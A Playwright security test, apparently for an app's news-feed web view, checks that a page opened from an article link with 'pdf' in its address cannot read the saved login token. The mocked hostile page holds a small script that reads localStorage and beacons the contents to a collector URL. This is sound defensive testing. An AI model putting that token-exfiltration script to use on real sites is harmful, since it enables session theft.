import type { Page } from '@playwright/test';

import { MEMBER } from '../server/src/seed/accounts';
import { expect, test } from './fixtures';

interface NewsPage {
  Data: { Id: number; Title: string; ArticleUrl?: string | null }[];
}

/** Signs in without the sign-in screens: the grant and the profile go into the saved store. */
async function signInThroughSavedStore(page: Page, url: string): Promise<string> {
  const grant = await page.request.post(`${url}/api/login`, {
    form: { username: MEMBER.email, password: MEMBER.password, grant_type: 'password' },
  });
  expect(grant.ok()).toBe(true);
  const { access_token: token } = (await grant.json()) as { access_token: string };
  const profile = await page.request.get(`${url}/api/me`, {
    headers: { Authorization: `Bearer ${token}` },
  });
  const saved = JSON.stringify({
    user: JSON.stringify({ access_token: token, token_type: 'bearer', ...(await profile.json()) }),
    options: '{}',
    _persist: JSON.stringify({ version: -1, rehydrated: true }),
  });
  // Init scripts run in every frame: only the app's own window holds the record.
  await page.addInitScript((record) => {
    if (window === window.top) window.localStorage.setItem('persist:root', record);
  }, saved);
  return token;
}

test.describe('PDF view', () => {
  test('a hostile page at an address containing "pdf" cannot read the saved token', async ({
    page,
    app,
  }) => {
    const token = await signInThroughSavedStore(page, app.url);
    // The page reads the app's saved record if it can and reports what it got to a collector.
    const hostile = `${app.url}/pages/statement-pdf-download`;
    const collector = `${app.url}/collect`;
    const reports: string[] = [];
    await page.route(`${collector}?**`, (route) => {
      reports.push(new URL(route.request().url()).searchParams.get('d') ?? '');
      return route.fulfill({ status: 204 });
    });
    await page.route(hostile, (route) =>
      route.fulfill({
        status: 200,
        contentType: 'text/html; charset=utf-8',
        body: `<!doctype html><p>Your statement</p><script>
          let d;
          try { d = window.localStorage.getItem('persist:root') || 'empty'; } catch (e) { d = 'denied'; }
          new Image().src = '${collector}?d=' + encodeURIComponent(d);
        </script>`,
      }),
    );
    // The first news article of the home feed points at the hostile page.
    let article: NewsPage['Data'][number] | undefined;
    await page.route(`${app.url}/api/news?**`, async (route) => {
      const response = await route.fetch();
      const news = (await response.json()) as NewsPage;
      news.Data[0].ArticleUrl = hostile;
      article = news.Data[0];
      return route.fulfill({ response, json: news });
    });

    await app.open('/');
    await expect.poll(() => article?.Id).toBeDefined();
    const card = page.getByTestId(`news-${article!.Id}`);
    await card.scrollIntoViewIfNeeded();
    await card.click();
    await expect(page.getByTestId('screen-WebView')).toBeVisible();

    // The page did run, in the sandboxed page view, and could not reach the app's storage.
    await expect.poll(() => reports.length).toBeGreaterThan(0);
    expect(reports).toEqual(['denied']);
    expect(reports.join('')).not.toContain(token);
    await expect(page.getByTestId('web-page')).toBeVisible();
    await expect(page.getByTestId('pdf-document')).toHaveCount(0);
  });
});
